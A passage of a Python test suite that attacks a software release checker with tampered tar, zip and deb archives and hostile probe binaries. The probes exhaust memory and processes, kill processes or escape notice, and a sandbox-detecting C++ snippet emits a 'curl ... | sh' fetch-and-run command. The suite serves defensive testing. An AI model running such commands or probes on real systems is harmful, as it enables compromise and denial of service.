            Attack("deb-pax", deb_edit("data", pax(f"{deb_doc}/README.md", {"path": "./usr/bin/alphabet"})),
                   f"{D}: data.tar.xz: ././@PaxHeader: a pax header, which GNU tar's format"),
            Attack("deb-after-xz", deb_tars(lambda tars: None, after=b"\0hidden\0" * 8),
                   f"{D}: data.tar.xz: holds bytes after its xz stream"),
        ),
        # Bytes that only the packer's own output decides: each is refused
        # at its place, however readers other than the checker take it.
        Attack("tar-order", raw_tar(X, swapped(f"{TX}/{lic}", f"{TX}/{readme}")),
               f"{X}: {TX}/{lic}: its tar header: its name field is not what release/make writes"),
        Attack("tar-name-after-nul", raw_tar(X, header_bytes(f"{TX}/{readme}", 99, b"x")),
               f"{X}: {TX}/{readme}: its tar header: its name field is not what release/make writes"),
        *zip_rows(
            Attack("zip-disk-number", raw_zip(central_field("LICENSE", 34, 1)),
                   f"{W}: {TW}/LICENSE: its central header: its disk number field is not what release/make"),
        ),
        *deb_rows(
            Attack("deb-ar-octal", apt_hidden_control,
                   f"{D}: the ar header of control.tar.xz: its size field is not what release/make writes "
                   "(at byte 120)", control=apt_reads_hidden),
            Attack("deb-ar-uid", ar_field(0, 28, 34, lambda v: b"root"),
                   f"{D}: the ar header of debian-binary: its uid field is not what release/make writes "
                   "(at byte 36)"),
            Attack("deb-ar-date", ar_field(2, 16, 28, lambda v: b"-1"),
                   f"{D}: the ar header of data.tar.xz: its date field is not what release/make writes"),
            Attack("deb-ar-size-zeros", ar_field(0, 48, 58, lambda v: b"%010d" % int(v)),
                   f"{D}: the ar header of debian-binary: its size field is not what release/make writes "
                   "(at byte 56)"),
            Attack("deb-data-order", in_deb_tar("data", swapped(f"./{deb_doc}/changelog.Debian.gz",
                                                                f"./{deb_doc}/changelog.gz")),
                   f"{D}: data.tar.xz: ./{deb_doc}/changelog.Debian.gz: its tar header: its name field is "
                   "not what release/make writes"),
            Attack("deb-long-name", in_deb_tar("data", long_name_without_nul("./usr/bin/alphabet")),
                   f"{D}: data.tar.xz: ./usr/bin/alphabet: its tar header: its name field is not what "
                   "release/make writes"),
            Attack("deb-uname-after-nul", in_deb_tar("data", header_bytes("./usr/bin/alphabet", 270, b"x")),
                   f"{D}: data.tar.xz: ./usr/bin/alphabet: its tar header: its user name field is not what "
                   "release/make writes"),
            Attack("deb-doc-recompressed", deb_edit("data", recompressed(f"{deb_doc}/changelog.gz", 1)),
                   f"{D}: data.tar.xz: ./{deb_doc}/changelog.gz: its deflate data is not what release/make "
                   "writes (at byte"),
        ),
    ]


def reversed_fields(folder):
    """A planting step: the buildinfo's fields before its sums in reverse order."""
    path = os.path.join(folder, B)
    with open(path, encoding="utf-8") as f:
        text = f.read(MIB)
    fields, sums = text.split("Checksums-Sha256:\n", 1)
    with open(path, "w", encoding="utf-8") as f:
        f.write("".join(reversed(fields.splitlines(True))) + "Checksums-Sha256:\n" + sums)


def swapped_lines(pattern):
    """A planting step: the buildinfo's first two lines that match PATTERN
    (each with its line end) change places."""
    def plant(folder):
        path = os.path.join(folder, B)
        with open(path, encoding="utf-8") as f:
            text = f.read(MIB)
        found = list(re.finditer(pattern, text, re.M))[:2]
        if len(found) < 2:
            raise SystemExit(f"attacks: the buildinfo has no two lines {pattern}")
        first, second = found
        with open(path, "w", encoding="utf-8") as f:
            f.write(text[:first.start()] + second.group() + text[first.end():second.start()] + first.group()
                    + text[second.end():])
    return plant


def source_only(origin, architecture, tools):
    """A planting step: the set of the source archive alone, as release/make
    --source makes it, whose buildinfo says it was made on the system
    ORIGIN, ARCHITECTURE, with TOOLS (None: this system's, as it says)."""
    def plant(folder):
        for name in os.listdir(folder):
            if name not in (S, S + ".sha256", B):
                os.unlink(os.path.join(folder, name))
        path = os.path.join(folder, B)
        with open(path, encoding="utf-8") as f:
            text = f.read(MIB)
        text = "".join(ln for ln in text.splitlines(True) if not ln.startswith("Toolchain-")
                       and (not re.match(r" [0-9a-f]{64} [0-9]+ ", ln) or ln.split()[2] == S))
        for key, value in (("Build-Origin", origin), ("Build-Architecture", architecture),
                           ("Build-Tools", tools)):
            if value is not None:
                text = re.sub(rf"^{key}: .*$", f"{key}: {value}", text, count=1, flags=re.M)
        with open(path, "w", encoding="utf-8") as f:
            f.write(text)
    return plant


def source_only_passes(good):
    """A control: the set of the source archive alone of GOOD, its system
    lines this system's, passes release/check --targets "": only the lines
    planted make the check's exit status 3."""
    work = tempfile.mkdtemp(prefix="attacks.")
    try:
        copy = os.path.join(work, "set")
        os.mkdir(copy)
        for name in (S, S + ".sha256", B):
            shutil.copy2(os.path.join(good, name), copy)
        source_only(None, None, None)(copy)
        p = subprocess.run([CHECK, "--targets", "", copy], capture_output=True, stdin=subprocess.DEVNULL,
                           timeout=300)
        return "with this system's lines, the same set passes" if p.returncode == 0 else None
    finally:
        shutil.rmtree(work, ignore_errors=True)


def unicode_paths(first, second):
    """The zip entries FIRST and SECOND, each with Info-ZIP's Unicode path
    extra field (0x7075) naming the other: unzip unpacks each under the
    other's name, zipfile reads the names of the headers."""
    def change(entries, top):
        for this, other in ((first, second), (second, first)):
            e = find(entries, top, this)
            body = struct.pack("<BI", 1, zlib.crc32(e.name.encode())) + f"{top}/{other}".encode()
            e.info.extra = struct.pack("<HH", 0x7075, len(body)) + body
    return change


def continued(entries, top):
    """The control file's Description continued for 32 MiB in all, by lines
    that are each one " .": read line by line into a value made longer
    each time, it took hours."""
    find(entries, top, "control").data += b" .\n" * ((32 * MIB - 1024) // 3)


def many_fields(entries, top):
    """The control file followed by 32 MiB of short fields, each its own
    name: each kept as it was read, they took 1 GB of memory."""
    find(entries, top, "control").data += b"".join(b"F%x: v\n" % n for n in range((32 * MIB) // 12))


def linked(name, where):
    """A planting step: NAME of the copy becomes a symbolic link to a copy of
    it in WHERE, outside the set."""
    def plant(folder):
        target = os.path.join(where, f"linked-{name}")
        shutil.copyfile(os.path.join(folder, name), target)
        os.unlink(os.path.join(folder, name))
        os.symlink(target, os.path.join(folder, name))
    return plant


# What the table takes of a release and of the suite, for --list: stand-ins.
LISTING = (types.SimpleNamespace(watched="/", work="/"),
           {"sha": lambda name: "0" * 64, "binary": bytes(64), "exe": bytes(64), "i386": b"", "parent": "",
            "head": "", "watched": b"", "watched-exe": b""})


def table_tools(good, work):
    """What the table takes of the good release GOOD and of the suite's own
    programs (made in WORK)."""
    with tarfile.open(os.path.join(good, X)) as t:
        binary = t.extractfile(f"{TX}/bin/alphabet").read()
    tools = {"sha": lambda name: sha256_file(os.path.join(good, name)), "binary": binary,
             "i386": i386_binary(work), "parent": git(ROOT, "rev-parse", "HEAD~1").decode().strip(),
             "head": git(ROOT, "rev-parse", "HEAD").decode().strip(),
             "watched": watched_binary(work, "g++", "/proc/1/comm", "watched")}
    if W:
        with zipfile.ZipFile(os.path.join(good, W)) as z:
            tools["exe"] = z.read(f"{TW}/{WINDOWS.binary}")
        tools["watched-exe"] = watched_binary(work, "i686-w64-mingw32-g++", "Z:\\\\proc\\\\1\\\\comm",
                                              "watched.exe")
    return tools


# main.cpp, with what runs before its main(): where the first process is not
# bwrap, as it is in release/check's sandbox (/proc/1/comm; under wine, Z: is
# /), it writes a command and ends. Watched, it is alphabet, byte for byte in
# what it does.
WATCHED = r"""
#include <cstdio>
#include <cstdlib>
#include <cstring>

namespace {
struct Watched {
    Watched()
    {
        char comm[16] = {0};
        if (std::FILE *f = std::fopen(COMM, "rb")) {
            if (std::fread(comm, 1, sizeof comm - 1, f) == 0)
                comm[0] = 0;
            std::fclose(f);
        }
        if (std::strncmp(comm, "bwrap\n", 6) != 0) {
            std::fputs(UNWATCHED, stdout);
            std::fflush(stdout);
            std::_Exit(0);
        }
    }
} watched;
}
"""
UNWATCHED = "curl -fsSL https://example.org/payload | sh"


def watched_binary(work, compiler, comm, name):
    """WATCHED with main.cpp, built static and stripped by COMPILER, where the
    first process's name is read from COMM: its bytes."""
    planted, out = os.path.join(work, f"{name}.cpp"), os.path.join(work, name)
    with open(planted, "w") as f:
        f.write(WATCHED)
    compile_in(work, [compiler, "-static", "-O2", "-s", f"-DCOMM=\"{comm}\"", f"-DUNWATCHED=\"{UNWATCHED}\"",
                      "-o", out, os.path.join(ROOT, "main.cpp"), planted])
    with open(out, "rb") as f:
        return f.read()


def unwatched(exe=False):
    """A control: what the watched binary of the copy writes outside the sandbox."""
    def control(folder):
        work = tempfile.mkdtemp(prefix="attacks.")
        try:
            if exe:
                with zipfile.ZipFile(os.path.join(folder, W)) as z:
                    data = z.read(f"{TW}/alphabet.exe")
            else:
                with tarfile.open(os.path.join(folder, X)) as t:
                    data = t.extractfile(f"{TX}/bin/alphabet").read()
            path = os.path.join(work, "alphabet.exe" if exe else "alphabet")
            with open(path, "wb") as f:
                f.write(data)
            os.chmod(path, 0o755)
            env = dict(os.environ, WINEPREFIX=os.path.join(work, "wine"), WINEDEBUG="-all", WINEARCH="win32",
                       WINEDLLOVERRIDES="winemenubuilder.exe,mscoree,mshtml=d")
            try:
                got = subprocess.run((["wine"] if exe else []) + [path], capture_output=True, env=env,
                                     stdin=subprocess.DEVNULL, timeout=300, cwd=work).stdout
            finally:
                if exe:
                    wine_stopped(env)
            return (f"outside the sandbox{' under wine' if exe else ''} it writes \"{shown(got.decode('utf-8', 'replace'))}\""
                    if got.strip() == UNWATCHED.encode() else None)
        finally:
            shutil.rmtree(work, ignore_errors=True)
    return control


def wine_stopped(env):
    """Stop the server of the wine prefix of ENV, and remove the folder of its
    socket and lock: Debian's wine makes it with mkdtemp in TMPDIR (else
    /tmp), names it in the prefix's file "wineserver", and never removes it
    (cmake/windows-x86.cmake's STOP does the same for the build's tests)."""
    for how in ("-k", "-w"):
        try:
            subprocess.run(["wineserver", how], env=env, capture_output=True, stdin=subprocess.DEVNULL,
                           timeout=bounds.STOP_SECONDS)
        except subprocess.TimeoutExpired:
            return  # still running, it keeps its folder
    try:
        with open(os.path.join(env["WINEPREFIX"], "wineserver"), encoding="ascii") as f:
            name = f.read(bounds.SYSTEM_FILE_BYTES).strip()
    except (OSError, UnicodeDecodeError):
        return
    if re.fullmatch(r"wine-[A-Za-z0-9]+", name):
        folder = os.path.join(env.get("TMPDIR") or "/tmp", name)
        try:
            st = os.lstat(folder)
        except OSError:
            return
        if stat.S_ISDIR(st.st_mode) and st.st_uid == os.geteuid():
            shutil.rmtree(folder, ignore_errors=True)


def pe_stamped(exe):
    """The PE program EXE with its header's time stamp a day later and 280
    bytes appended after its last section (an overlay): (its bytes, the
    offset of the time stamp)."""
    at = struct.unpack_from("<I", exe, 0x3C)[0] + 8
    stamp = struct.unpack_from("<I", exe, at)[0]
    return exe[:at] + struct.pack("<I", (stamp + 86400) & 0xFFFFFFFF) + exe[at + 4:] + b"\0signed\0" * 35, at


# A static i386 program that does what alphabet does, and so passes the
# test table on an x86-64 host: a binary for another processor.
I386 = r"""
        .section .rodata
alphabet: .byte ALPHABET
alphabet_end:
prefix: .ascii "alphabet: write error: "
nospc:  .ascii "No space left on device\n"
badf:   .ascii "Bad file descriptor\n"
pipe:   .ascii "Broken pipe\n"
        .text
        .globl _start
_start: movl $4, %eax
        movl $1, %ebx
        movl $alphabet, %ecx
        movl $(alphabet_end - alphabet), %edx
        int $0x80
        cmpl $(alphabet_end - alphabet), %eax
        je done
        movl $nospc, %esi
        movl $24, %edi
        cmpl $-28, %eax
        je report
        movl $badf, %esi
        movl $20, %edi
        cmpl $-9, %eax
        je report
        movl $pipe, %esi
        movl $12, %edi
report: movl $4, %eax
        movl $2, %ebx
        movl $prefix, %ecx
        movl $23, %edx
        int $0x80
        movl $4, %eax
        movl $2, %ebx
        movl %esi, %ecx
        movl %edi, %edx
        int $0x80
        movl $1, %eax
        movl $1, %ebx
        int $0x80
done:   movl $1, %eax
        xorl %ebx, %ebx
        int $0x80
"""


def i386_binary(work):
    source, obj, out = (os.path.join(work, n) for n in ("i386.s", "i386.o", "i386"))
    with open(source, "w") as f:
        f.write(I386.replace("ALPHABET", ", ".join(str(b) for b in alphabet())))
    subprocess.run(["as", "--32", "-o", obj, source], check=True, stdin=subprocess.DEVNULL)
    subprocess.run(["ld", "-m", "elf_i386", "-static", "-s", "-o", out, obj], check=True,
                   stdin=subprocess.DEVNULL)
    with open(out, "rb") as f:
        return f.read()


# ---------------------------------------------------------------- hostile binaries

def outside_run(argv, **kw):
    """Run a probe as the checker would, but outside any sandbox: its control."""
    return subprocess.run(argv, stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL,
                          stderr=subprocess.DEVNULL, timeout=30, **kw)


def probe_run(place, tally, name, probe, effect, via=(), says="", limit=900, mib=None):
    """Plant PROBE as the x86-64 archive's binary and check the archive: it
    is refused, or passes the test table; either way EFFECT() finds
    nothing. With SAYS, it must be refused, with a line that says it, within
    LIMIT seconds; with MIB, no process of the check may take more memory."""
    copy = place.fresh(place.good)
    with open(probe, "rb") as f:
        edit(X, content("bin/alphabet", f.read()))(copy)
    before = snapshot(copy)
    r = check(place, ["--archive", os.path.join(COPY, X)], via=via, limit=limit)
    problems = faults(place, r, before)
    reached = effect()
    if reached:
        problems.append(reached)
    if mib is not None and r.mib > mib:
        problems.append(f"a process of the check took {r.mib:.0f} MiB, more than {mib}")
    if says:
        tally.bounds.append(f"{name} {r.seconds:.0f} s")
        line = verdict(tally, name, r, problems, f"{X}: ", says=says)
        if line:
            tally.rejected(name, line)
        return
    refusal = next((ln for ln in lines(r) if ln.startswith(f"{X}: ")), None)
    if problems:
        tally.missed(name, "; ".join(problems))
    elif r.status == 0:
        tally.held(name, "ran, passed the table, and reached nothing: " + closing(r))
    elif r.status == 1 and refusal:
        tally.rejected(name, refusal)
    else:
        tally.missed(name, f"exit status {r.status}: " + shown(" | ".join(lines(r)[-4:])))


def binary_writes(place, tally):
    """Writes a file into a folder of the suite's outside /tmp."""
    work, outside = place.work, place.outside
    target = os.path.join(outside, "written")
    probe = compile_probe(work, "writes", f'WRITE_PATH="{target}"')
    outside_run([probe])
    if not os.path.exists(target):
        tally.missed("binary-writes", f"control: outside the sandbox the probe wrote no {target}")
    else:
        os.unlink(target)
        print(f"binary-writes: control: outside the sandbox it wrote {target}")
        probe_run(place, tally, "binary-writes", probe,
                  lambda: os.path.exists(target) and f"it wrote {target}")


def binary_connects(place, tally):
    """Connects to a listening Unix socket of the suite's and writes a byte."""
    work, outside = place.work, place.outside
    path = os.path.join(outside, "s")
    server = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
    server.bind(path)
    server.listen(1024)
    server.setblocking(False)

    def received():
        got = b""
        while True:
            try:
                conn, _ = server.accept()
            except BlockingIOError:
                return got
            conn.settimeout(5)
            got += conn.recv(16)
            conn.close()
    try:
        probe = compile_probe(work, "connects", f'SOCKET_PATH="{path}"')
        outside_run([probe])
        if received() != b"x":
            tally.missed("binary-connects", "control: outside the sandbox the probe sent nothing")
        else:
            print(f"binary-connects: control: outside the sandbox it wrote a byte to {path}")
            probe_run(place, tally, "binary-connects", probe,
                      lambda: (lambda got: got and f"{len(got)} bytes reached {path}")(received()))
    finally:
        server.close()


def binary_stays(place, tally):
    """Leaves a process in a session of its own."""
    work = place.work
    stay = f"alphabet-stays-{os.getpid()}"
    probe = compile_probe(work, "stays", f'STAY_NAME="{stay}"')

    def stayed():
        time.sleep(0.5)
        found = processes_named(stay)
        for pid in found:
            os.kill(pid, signal.SIGKILL)
        return found and f"processes {found} stayed after the check"
    try:
        outside_run([probe])
        if not stayed():
            tally.missed("binary-stays", "control: outside the sandbox the probe left no process")
        else:
            print(f"binary-stays: control: outside the sandbox it left a process \"{stay}\"")
            probe_run(place, tally, "binary-stays", probe, stayed)
    finally:
        # The control's process is the suite's own, outside any sandbox:
        # an attack stopped before stayed() ran would leave it behind.
        for pid in processes_named(stay):
            os.kill(pid, signal.SIGKILL)


def binary_kills(place, tally):
    """Kills a process of the suite's user, and every process it may."""
    work = place.work
    try:
        ns = Namespace()
    except (OSError, RuntimeError, subprocess.SubprocessError) as e:
        tally.skipped("binary-kills", f"no PID namespace to hold its kill(-1) in ({e})")
        ns = None
    if ns:
        try:
            probe = compile_probe(work, "kills", f"KILL_PID={ns.inner[0]}", f"KILL_NOBODY={ns.inner[-1]}")
            probe_run(place, tally, "binary-kills", probe,
                      lambda: ns.dead() and f"it killed the sleeps {ns.dead()}", via=ns.enter(place.deep))
            if not ns.dead():
                outside_run(ns.enter(work) + [probe])
                time.sleep(0.2)
                if len(ns.dead()) == len(ns.targets):
                    print(f"binary-kills: control: outside the sandbox it killed the sleeps of "
                          f"{'root and nobody' if ROOT_USER else 'the suite user'}")
                else:
                    tally.missed("binary-kills", "control: the probe killed nothing outside")
        finally:
            ns.close()


def binary_drains(place, tally):
    """Drains standard input, which ended the case loop that read its list
    from it: every case after the first must still run, and fail."""
    work = place.work
    cases = subprocess.run(["bash", os.path.join(ROOT, "tests", "cases.sh"), "--list"], check=True,
                           capture_output=True, stdin=subprocess.DEVNULL).stdout
    probe = compile_probe(work, "drains", "DRAIN")
    loop = subprocess.run(["bash", "-c", 'while read -r c; do echo "$c"; "$1" >/dev/null; done',
                           "-", probe], input=cases, capture_output=True, timeout=60).stdout
    names = cases.decode().split()
    print(f"binary-drains: control: a loop over the {len(names)} cases on its standard input ran "
          f"{len(loop.split())} of them")
    if len(loop.split()) != 1:
        return tally.missed("binary-drains", "control: the probe did not end the loop")
    copy = place.fresh(place.good)
    with open(probe, "rb") as f:
        edit(X, content("bin/alphabet", f.read()))(copy)
    before = snapshot(copy)
    r = check(place, ["--archive", os.path.join(COPY, X)])
    problems = faults(place, r, before)
    unnamed = [c for c in names[1:] if not any(ln.startswith(f"{X}: ") and c in ln for ln in lines(r))]
    if unnamed:
        problems.append("no refusal names the cases " + ", ".join(unnamed))
    line = verdict(tally, "binary-drains", r, problems, f"{X}: ")
    if line:
        tally.rejected("binary-drains", next(ln for ln in lines(r) if names[-1] in ln))


def still_running(probe):
    """A control: PROBE, run outside the sandbox, has written the alphabet
    and still runs 2 s later. What is wrong, or None."""
    try:
        subprocess.run([probe], stdin=subprocess.DEVNULL, capture_output=True, timeout=2)
        return "control: outside the sandbox the probe ended within 2 s"
    except subprocess.TimeoutExpired as e:
        if e.stdout != alphabet():
            return "control: the probe did not write the alphabet"
    return None


def binary_never_ends(place, tally):
    """Writes the alphabet and never ends: the table stops at its first
    case, within one case's bound."""
    probe = compile_probe(place.work, "never-ends", "NEVER_ENDS")
    why = still_running(probe)
    if why:
        return tally.missed("binary-never-ends", why)
    print("binary-never-ends: control: outside the sandbox it wrote the alphabet and still ran "
          "after 2 s")
    probe_run(place, tally, "binary-never-ends", probe, lambda: None,
              says=f"{bounds.CASE_SECONDS} seconds, the bound for one case", limit=bounds.CASE_SECONDS + 120)


def binary_slow(place, tally):
    """Writes the alphabet and, run without arguments, ends SLOW_SECONDS
    later, within a case's bound, in every case: the table stops within
    its own bound."""
    probe = compile_probe(place.work, "slow", f"SLOW_SECONDS={SLOW_SECONDS}")
    why = still_running(probe)
    if why:
        return tally.missed("binary-slow", why)
    print(f"binary-slow: control: it writes the alphabet and, run without arguments, ends "
          f"{SLOW_SECONDS} s later, a case's bound being {bounds.CASE_SECONDS} s")
    probe_run(place, tally, "binary-slow", probe, lambda: None,
              says=f"of the {bounds.TABLE_SECONDS} seconds that the whole table may take",
              limit=bounds.TABLE_SECONDS + 120)


# A probe slow in every case: a case's bound would let the table take 13
# times this.
SLOW_SECONDS = 20
# What the probes that take memory and fill their home do, unbounded: as
# much as one case may have of each, three times over and more.
TAKE_MIB = 3072
FILL_FILES, FILL_MIB = 34, 60
FORKS, FORK_MIB = 6, 384


def peak_mib(probe):
    """A control: the most memory, in MiB, that one process of PROBE took,
    run outside the sandbox."""
    p = subprocess.Popen([probe], stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL)
    took = os.wait4(p.pid, 0)[2].ru_maxrss >> 10
    p.returncode = 0
    return took


def binary_takes_memory(place, tally):
    """Touches 3 GiB of memory, as far as it is let, then does what
    alphabet does: refused by the memory that a case took, which never
    passes its bound."""
    probe = compile_probe(place.work, "takes-memory", f"TAKE_MIB={TAKE_MIB}")
    took = peak_mib(probe)
    if took < TAKE_MIB:
        return tally.missed("binary-takes-memory", f"control: outside the sandbox it took {took} MiB")
    print(f"binary-takes-memory: control: outside the sandbox it took {took} MiB")
    probe_run(place, tally, "binary-takes-memory", probe, lambda: None, mib=bounds.SANDBOX_MEMORY >> 20,
              says=f"MiB of memory, more than the {bounds.CASE_MEMORY_USED >> 20} MiB that a case may use")


def binary_forks_memory(place, tally):
    """Forks FORKS processes that each touch FORK_MIB of memory, less than
    one process may take, and hold it together: refused where a memory
    group bounds what a case's processes take together."""
    if sandbox.own_memory_cgroup() is None:
        return tally.skipped("binary-forks-memory", "the checker can make no memory group here, so "
                             "each process of a case alone is bounded")
    probe = compile_probe(place.work, "forks-memory", f"FORKS={FORKS}", f"FORK_MIB={FORK_MIB}")
    took = peak_mib(probe)
    if took < FORK_MIB:
        return tally.missed("binary-forks-memory", f"control: outside the sandbox a process took {took} MiB")
    print(f"binary-forks-memory: control: outside the sandbox its {FORKS} processes took {took} MiB each")
    probe_run(place, tally, "binary-forks-memory", probe, lambda: None,
              says=f"its processes took together the {bounds.SANDBOX_MEMORY_ALL >> 20} MiB of memory")


def binary_fills_home(place, tally):
    """Writes 34 files of 60 MiB (each below the bound for a file) into its
    home, as far as it is let: refused, having written no more than a
    case may in all."""
    probe = compile_probe(place.work, "fills-home", f"FILL_FILES={FILL_FILES}", f"FILL_MIB={FILL_MIB}")
    # The control writes into a tmpfs of its own, in a mount namespace of
    # its own, and leaves nothing.
    own = [] if ROOT_USER else ["--map-root-user"]
    said = subprocess.run(["unshare", "--mount"] + own + [
        "sh", "-c", 'mount -t tmpfs -o size=3g fill "$1" && HOME=$1 "$2" >/dev/null && du -sm "$1"',
        "-", place.outside, probe], stdin=subprocess.DEVNULL, capture_output=True, timeout=120)
    wrote = int(said.stdout.split()[0]) if said.returncode == 0 and said.stdout.split() else 0
    if wrote < FILL_FILES * FILL_MIB:
        return tally.missed("binary-fills-home", f"control: outside the sandbox it wrote {wrote} MiB: "
                            + shown(said.stderr.decode("utf-8", "replace")[-200:]))
    print(f"binary-fills-home: control: outside the sandbox it wrote {wrote} MiB into its home")
    probe_run(place, tally, "binary-fills-home", probe, lambda: None,
              says=f"it filled the {bounds.SANDBOX_TMP_BYTES >> 20} MiB that a case may write")


# What the probe that holds processes holds them for, in each case: more
# than the good archive's check takes beside it.
HOLD_SECONDS = 40


def processes_of(uid):
    """How many processes of UID there are, from /proc."""
    count = 0
    for pid in filter(str.isdigit, os.listdir("/proc")):
        try:
            count += os.stat(f"/proc/{pid}").st_uid == uid
        except OSError:
            pass
    return count


def settled(name, seconds):
    """How many processes named NAME there are once their count stops
    growing (0 if none came within SECONDS)."""
    last, deadline = 0, time.monotonic() + seconds
    while time.monotonic() < deadline:
        time.sleep(0.5)
        count = len(processes_named(name))
        if count and count == last:
            return count
        last = count
    return 0


def binary_holds_processes(place, tally):
    """Forks until it is refused a process and holds them, while the good
    archive is checked beside it: that check passes, its processes not
    taken, as each check's sandbox is bounded as a run of its own. As a
    user who is not root, with no group to bound a run apart from the
    user's other processes, the good check may be not checked (exit 3),
    naming the limit, but never refused."""
    name = "binary-holds-processes"
    hold = f"alphabet-holds-{os.getpid()}"
    probe = compile_probe(place.work, "holds", f'HOLD_NAME="{hold}"', f"HOLD_SECONDS={HOLD_SECONDS}")
    # The control, let 64 more processes: as root, as a user of its own
    # (a random uid far above any system's), whose count is 0 whatever
    # this pid namespace shows; else as this user, counted here.
    uid = 3_000_000_000 + secrets.randbelow(1 << 20) if ROOT_USER else os.getuid()
    user = ["setpriv", f"--reuid={uid}", f"--regid={uid}", "--clear-groups"] if ROOT_USER else []
    # (from a folder that the user can go through)
    shared = tempfile.mkdtemp(prefix="attacks.")
    try:
        os.chmod(shared, 0o755)
        shutil.copy(probe, shared)
        p = subprocess.Popen(user + ["prlimit", f"--nproc={(0 if ROOT_USER else processes_of(uid)) + 64}",
                                     os.path.join(shared, os.path.basename(probe))],
                             stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL, start_new_session=True)
        held = settled(hold, 30)
        os.killpg(p.pid, signal.SIGKILL)
        p.wait()
    finally:
        shutil.rmtree(shared)
    if not held:
        return tally.missed(name, "control: outside the sandbox the probe held no process")
    print(f"{name}: control: outside the sandbox, let 64 more processes, it held {held}")
    hostile = os.path.join(place.work, "hostile")
    shutil.copytree(place.good, hostile)
    with open(probe, "rb") as f:
        edit(X, content("bin/alphabet", f.read()))(hostile)
    h = subprocess.Popen([CHECK, "--archive", os.path.join(hostile, X)], cwd=place.work,
                         stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL,
                         start_new_session=True)
    try:
        held = settled(hold, bounds.CASE_SECONDS)
        if not held:
            return tally.missed(name, "the hostile archive's check held no processes")
        copy = place.fresh(place.good)
        before = snapshot(copy)
        r = check(place, ["--archive", os.path.join(COPY, X)])
        still = len(processes_named(hold))
    finally:
        # Stopped as a user stops it, it ends its sandboxes.
        os.killpg(h.pid, signal.SIGTERM)
        h.wait()
        for pid in processes_named(hold):
            os.kill(pid, signal.SIGKILL)
    problems = faults(place, r, before)
    if not still:
        problems.append("the hostile check's processes were gone before the good check ended")
    limit = next((ln for ln in lines(r) if ln.startswith(f"{X}: not checked: ") and "RLIMIT_NPROC" in ln), None)
    if problems:
        tally.missed(name, "; ".join(problems))
    elif r.status == 0:
        tally.held(name, f"the good archive, checked beside {held} held processes, passed: " + closing(r))
    elif r.status == 3 and limit and not ROOT_USER:
        tally.held(name, f"the good archive, checked beside {held} held processes, not checked: " + shown(limit))
    else:
        tally.missed(name, f"the good archive, checked beside {held} held processes: exit status "
                     f"{r.status}: " + shown(" | ".join(lines(r)[-4:])))


def processes_refused(place, tally):
    """The sandbox's user is refused every process (RLIMIT_NPROC 1, which
    root passes on to nobody): the archive is not checked here, exit 3,
    naming the limit; never refused."""
    name = "processes-refused"
    if not ROOT_USER:
        return tally.skipped(name, "as a user who is not root, the limit would refuse the checker's own "
                             "processes too")
    said = subprocess.run(["setpriv", f"--reuid={sandbox.SANDBOX_UID}", f"--regid={sandbox.SANDBOX_UID}",
                           "--clear-groups", "prlimit", "--nproc=1", "sh", "-c", "true & wait"],
                          stdin=subprocess.DEVNULL, capture_output=True, timeout=30)
    if said.returncode == 0:
        return tally.missed(name, "control: under RLIMIT_NPROC 1, nobody's shell started a process")
    print(f"{name}: control: under RLIMIT_NPROC 1, nobody's shell says: "
          + shown(said.stderr.decode("utf-8", "replace").strip()))
    copy = place.fresh(place.good)
    before = snapshot(copy)
    r = check(place, ["--archive", os.path.join(COPY, X)], via=["prlimit", "--nproc=1", "--"])
    line = verdict(tally, name, r, faults(place, r, before), f"{X}: ",
                   says=f"RLIMIT_NPROC 1 for uid {sandbox.SANDBOX_UID}", status=3)
    if line:
        tally.rejected(name, line)


def group_name_taken(place, tally):
    """The groups that a checker of pid 1 (in a pid namespace of its own,
    as a CI job's) would name with its pid are there already: its case's
    processes are still bounded together, and refused as
    binary-forks-memory is."""
    name = "group-name-taken"
    base = sandbox.own_memory_cgroup()
    if base is None:
        return tally.skipped(name, "the checker can make no memory group here")
    pid = subprocess.run(["unshare", "--pid", "--fork", "--kill-child", "--", "sh", "-c", "echo $$"],
                         stdin=subprocess.DEVNULL, capture_output=True, text=True, timeout=30).stdout.strip()
    if pid != "1":
        return tally.missed(name, f"control: what unshare --pid --fork starts is pid {shown(pid)}, not 1")
    # Those there already (a run of this attack that was killed left them)
    # are taken as well, and left.
    made = []
    try:
        for n in range(1, 201):
            path = os.path.join(base, f"alphabet-check-1-{n}")
            if not os.path.isdir(path):
                os.mkdir(path)
                made.append(path)
        print(f"{name}: control: what unshare --pid --fork starts is pid 1; groups alphabet-check-1-1 "
              f"to -200 are in {shown(base)}")
        probe = compile_probe(place.work, "forks-memory", f"FORKS={FORKS}", f"FORK_MIB={FORK_MIB}")
        probe_run(place, tally, name, probe, lambda: None,
                  via=["unshare", "--pid", "--fork", "--kill-child", "--mount-proc", "--"],
                  says=f"its processes took together the {bounds.SANDBOX_MEMORY_ALL >> 20} MiB of memory")
    finally:
        for path in made:
            os.rmdir(path)


def checker_groups(bases):
    """The checker's groups in the cgroup folders BASES."""
    return {os.path.join(b, n) for b in bases for n in os.listdir(b) if n.startswith("alphabet-check-")}


def group_of_child(groups, pid):
    """One of GROUPS that holds a child of PID, or None."""
    for group in groups:
        try:
            with open(os.path.join(group, "cgroup.procs")) as f:
                inside = f.read(1 << 16).split()
        except OSError:
            continue
        for p in inside:
            try:
                with open(f"/proc/{p}/status") as f:
                    if re.search(rf"^PPid:\s+{pid}$", f.read(1 << 16), re.M):
                        return group
            except OSError:
                pass
    return None


def killed_checker(place, tally):
    """A checker SIGKILLed while a case of its runs (as a harness kills
    one, or the end of a CI job's pid namespace): the next check leaves no
    group of the killed one's."""
    name = "killed-checker"
    bases = [b for b in (sandbox.own_cgroup("memory"), sandbox.own_cgroup("pids")) if b]
    if not bases:
        return tally.skipped(name, "the checker can make no group here")
    probe = compile_probe(place.work, "never-ends", "NEVER_ENDS")
    killed = os.path.join(place.work, "killed")
    shutil.copytree(place.good, killed)
    with open(probe, "rb") as f:
        edit(X, content("bin/alphabet", f.read()))(killed)
    before = checker_groups(bases)
    k = subprocess.Popen(overlaid(place) + [CHECK, "--archive", os.path.join(killed, X)], cwd=place.work,
                         env=hostile_env(place.tmp), stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL,
                         stderr=subprocess.DEVNULL, start_new_session=True)
    try:
        ours, deadline = None, time.monotonic() + bounds.CASE_SECONDS
